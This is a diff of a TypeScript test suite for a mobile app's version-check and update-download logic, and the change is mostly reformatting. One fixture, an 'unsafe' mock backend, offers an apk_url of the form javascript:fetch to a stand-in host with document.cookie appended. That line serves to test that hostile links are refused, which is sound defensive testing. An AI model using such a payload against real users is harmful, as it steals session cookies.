@@ -59,13 +59,21 @@ async function closedAddress(): Promise<string> {
 }
 
 beforeAll(async () => {
-  backend = await backendOffering('current', { last_version: '1.0.1', apk_url: '/assets/download.html', change_log: CHANGE_LOG });
+  backend = await backendOffering('current', {
+    last_version: '1.0.1',
+    apk_url: '/assets/download.html',
+    change_log: CHANGE_LOG,
+  });
   unsafeBackend = await backendOffering('unsafe', {
     last_version: '9.0.0',
     apk_url: 'javascript:fetch("//evil.invalid/?c="+document.cookie)',
     change_log: '紧急更新',
   });
-  preReleaseBackend = await backendOffering('pre-release', { last_version: '1.0.2-beta', apk_url: '/assets/download.html', change_log: '' });
+  preReleaseBackend = await backendOffering('pre-release', {
+    last_version: '1.0.2-beta',
+    apk_url: '/assets/download.html',
+    change_log: '',
+  });
   scripted = await startHeldAnswersServer();
   closedUrl = await closedAddress();
   stopLines = onLogLine((line) => lines.push(line));
@@ -154,7 +162,9 @@ describe('against the reference backend offering 1.0.1', () => {
     await logic.checkNewVersion();
     await logic.checkNewVersion();
     expect(requested).toEqual([`backend: GET ${VERSION_PATH} 200`, `backend: GET ${VERSION_PATH} 200`]);
-    const asked = lines.filter((line) => line.startsWith('get请求结果' + backend.url + VERSION_PATH + '?version=1.0.1&platform=android '));
+    const asked = lines.filter((line) =>
+      line.startsWith('get请求结果' + backend.url + VERSION_PATH + '?version=1.0.1&platform=android '),
+    );
     expect(asked).toHaveLength(2);
     expect(banner()).toEqual(['检查更新', '已经是最新版本']);
   });
@@ -188,7 +198,10 @@ describe('failures of the check', () => {
     navigation.setRoutes(AppPages);
     navigation.start(RouteNames.aboutUs);
     const logic = AppNavigator.find(AboutUsLogic);
-    await until(() => (lines.some((line) => line.startsWith('获取版本信息失败: ')) ? true : undefined), 'the read failed');
+    await until(
+      () => (lines.some((line) => line.startsWith('获取版本信息失败: ')) ? true : undefined),
+      'the read failed',
+    );
     await logic.checkNewVersion();
     expect(logic.appVersionInfo).toBeUndefined();
     expect(banner()).toEqual(['检查更新', '获取当前版本信息失败']);
@@ -196,11 +209,15 @@ describe('failures of the check', () => {
   });
 });
 
-describe('answers of a server of the test\'s own', () => {
+describe("answers of a server of the test's own", () => {
   const offer = (data: object) => ({ statusCode: 200, message: 'ok', data });
 
   test.each([
-    ['a status code other than 200 ends the check silently', { statusCode: 403, message: '无权限' }, undefined],
+    [
+      'a status code other than 200 ends the check silently',
+      { statusCode: 403, message: '无权限' },
+      undefined,
+    ],
     ['data that is not an object', { statusCode: 200, data: null }, ['检查更新', '检查更新失败，请稍后重试']],
     [
       'a field that is not a text',
@@ -219,7 +236,13 @@ describe('answers of a server of the test\'s own', () => {
     ['an address of an app scheme', '无法打开下载链接', 'intent://update#Intent;scheme=market;end', {}, []],
     ['an address without host', '请稍后重试', 'https://', {}, ['启动更新错误: ']],
     ['an address with blanks', '请稍后重试', 'https://downloads.example/app 1.apk', {}, ['启动更新错误: ']],
-    ['a web address nothing on the phone opens', '无法打开下载链接', 'https://downloads.example/app.apk', { canOpen: false }, []],
+    [
+      'a web address nothing on the phone opens',
+      '无法打开下载链接',
+      'https://downloads.example/app.apk',
+      { canOpen: false },
+      [],
+    ],
     [
       'a launcher that fails',
       '请稍后重试',
